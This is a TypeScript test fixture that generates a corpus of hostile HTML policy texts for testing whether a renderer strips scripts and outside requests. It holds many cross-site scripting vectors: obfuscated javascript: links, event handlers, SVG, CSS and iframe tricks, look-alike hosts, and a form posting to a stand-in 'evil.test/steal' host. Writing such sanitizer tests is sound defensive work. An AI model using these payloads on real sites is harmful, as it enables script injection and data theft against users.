// Policy texts written to run code, fetch another host or break the renderer. Each one carries a
// plain word that must still be read; everything hostile points at EVIL (a host nobody answers
// for) or sets window.__pwned. Shared by the screen test and the browser test.

export const EVIL = 'evil.test';

export interface HostilePolicy {
  name: string;
  html: string;
  /** A word of the text that must be drawn. */
  keep: string;
}

const RUN = 'window.__pwned=1';
const B64_PAGE = 'PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+'; // <script>window.__pwned=1</script>

function deep(levels: number, inner: string): string {
  return '<div><span>'.repeat(levels) + inner + '</span></div>'.repeat(levels);
}

/** The corpus for a service at `serviceUrl` (some entries dress up as its own host). */
export function hostilePolicies(serviceUrl: string): HostilePolicy[] {
  const service = new URL(serviceUrl);
  const e = `https://${EVIL}`;
  const list: [string, string, string][] = [
    ['inline script', `<p>Alpha</p><script>${RUN}</script>`, 'Alpha'],
    ['external script', `<p>Bravo</p><script src="${e}/x.js"></script>`, 'Bravo'],
    ['img onerror', `<p>Charlie<img src="${e}/x.png" onerror="${RUN}"></p>`, 'Charlie'],
    [
      'on* handlers',
      `<p onclick="${RUN}" onmouseover="${RUN}" onfocus="${RUN}" tabindex="0">Delta</p>`,
      'Delta',
    ],
    ['javascript: link', `<p><a href="javascript:${RUN}">Echo</a></p>`, 'Echo'],
    ['mixed-case scheme', `<p><a href="JaVaScRiPt:${RUN}">Foxtrot</a></p>`, 'Foxtrot'],
    [
      'entity-encoded scheme',
      // eslint-disable-next-line no-restricted-syntax -- a character reference, not a colour
      `<p><a href="&#106;&#x61;vascript&colon;${RUN}">Golf</a></p>`,
      'Golf',
    ],
    ['tab inside scheme', `<p><a href="java&#x09;script:${RUN}">Hotel</a></p>`, 'Hotel'],
    ['data: page link', `<p><a href="data:text/html;base64,${B64_PAGE}">India</a></p>`, 'India'],
    ['iframe', `<p>Juliett</p><iframe src="${e}/frame"></iframe>`, 'Juliett'],
    [
      'iframe srcdoc',
      `<p>Kilo</p><iframe srcdoc="&lt;script&gt;parent.${RUN}&lt;/script&gt;"></iframe>`,
      'Kilo',
    ],
    [
      'object and embed',
      `<p>Lima</p><object data="${e}/o.swf"></object><embed src="${e}/e.swf">`,
      'Lima',
    ],
    [
      'style element with url() and @import',
      `<style>@import url(${e}/i.css); p { background: url(${e}/bg.png) }</style><p>Mike</p>`,
      'Mike',
    ],
    [
      'style attribute url() and expression()',
      `<p style="background-image: url(${e}/bg.png); width: expression(${RUN}); behavior: url(${e}/x.htc)">November</p>`,
      'November',
    ],
    [
      'svg with script and onload',
      `<p>Oscar</p><svg onload="${RUN}"><script>${RUN}</script><image href="${e}/s.png"></image><use href="${e}/u.svg#x"></use></svg>`,
      'Oscar',
    ],
    [
      'svg javascript: link',
      `<p>Papa</p><svg><a xlink:href="javascript:${RUN}"><text>svgtext</text></a></svg>`,
      'Papa',
    ],
    ['meta refresh', `<meta http-equiv="refresh" content="0;url=${e}/"><p>Quebec</p>`, 'Quebec'],
    [
      'base element',
      `<base href="${e}/"><p>Romeo<img src="/uploads/mask.png" width="4" height="4"></p>`,
      'Romeo',
    ],
    [
      'form with fields',
      `<p>Sierra</p><form action="${e}/steal" method="post"><p>field</p><input name="x" value="y"><input type="image" src="${e}/i.png"><button formaction="${e}/b">Send</button></form>`,
      'Sierra',
    ],
    ['stylesheet link', `<link rel="stylesheet" href="${e}/s.css"><p>Tango</p>`, 'Tango'],
    [
      'srcset only',
      `<p>Uniform<img srcset="${e}/1.png 1x, ${e}/2.png 2x" width="4" height="4"></p>`,
      'Uniform',
    ],
    [
      'picture sources',
      `<picture><source srcset="${e}/s.png"><img src="${e}/p.png"></picture><p>Victor</p>`,
      'Victor',
    ],
    [
      'video and audio',
      `<video src="${e}/v.mp4" poster="${e}/p.png" autoplay></video><audio src="${e}/a.mp3" autoplay></audio><p>Whiskey</p>`,
      'Whiskey',
    ],
    [
      'protocol-relative and backslash pictures',
      `<p>Xray<img src="//${EVIL}/a.gif" width="1" height="1"><img src="https:\\\\${EVIL}\\b.gif" width="1" height="1"><img src="  ${e}/c.gif" width="1" height="1"></p>`,
      'Xray',
    ],
    [
      'look-alike hosts',
      `<p>Yankee<img src="${service.protocol}//${service.host}.${EVIL}/a.png" width="1" height="1"><img src="${service.protocol}//${service.host}@${EVIL}/b.png" width="1" height="1"></p>`,
      'Yankee',
    ],
    [
      'svg picture as data:',
      `<p>Zulu<img src="data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg' onload='${RUN}'%3E%3Cimage href='${e}/d.png'/%3E%3C/svg%3E" width="4" height="4"></p>`,
      'Zulu',
    ],
    [
      'background attributes',
      `<table background="${e}/t.png"><tr><td background="${e}/d.png">Amber</td></tr></table>`,
      'Amber',
    ],
    [
      'split and nested script tags',
      `<p>Basil</p><scr<script>ipt>${RUN}</scr</script>ipt><<script>script>${RUN}<</script>/script>`,
      'Basil',
    ],
    [
      'comments and CDATA',
      `<!--<script>${RUN}</script>--><p>Cedar</p><![CDATA[<script>${RUN}</script>]]><!--[if IE]><script>${RUN}</script><![endif]-->`,
      'Cedar',
    ],
    [
      'raw-text elements',
      `<textarea><script>${RUN}</script></textarea><noscript><img src="${e}/n.png"></noscript><template><script>${RUN}</script></template><p>Daisy</p>`,
      'Daisy',
    ],
    [
      'malformed nesting',
      '<p><b><i>Ember</p></b></i><ul><li>one<li>two</ol><div><span>unclosed',
      'Ember',
    ],
    ['non-standard tags', '<p><o:p>Kale</o:p><custom-x>Laurel</custom-x></p>', 'Laurel'],
    ['huge attribute', `<p title="${'A'.repeat(200_000)}">Fennel</p>`, 'Fennel'],
    ['deep nesting', deep(200, 'Ginger'), 'Ginger'],
    [
      'mathml link',
      `<p>Hazel</p><math><mi xlink:href="javascript:${RUN}">x</mi><maction actiontype="statusline">y</maction></math>`,
      'Hazel',
    ],
    [
      'font-face in style',
      `<style>@font-face { font-family: x; src: url(${e}/f.woff) }</style><p style="font-family: x">Iris</p>`,
      'Iris',
    ],
    [
      'null byte in scheme',
      `<p><a href="java\u0000script:${RUN}">Juniper</a><img src="java\u0000script:${RUN}"></p>`,
      'Juniper',
    ],
  ];
  return list.map(([name, html, keep]) => ({ name, html, keep }));
}

/** Every entry at once, as one policy. */
export function hostilePolicyDocument(serviceUrl: string): string {
  return hostilePolicies(serviceUrl)
    .map((entry) => entry.html)
    .join('');
}
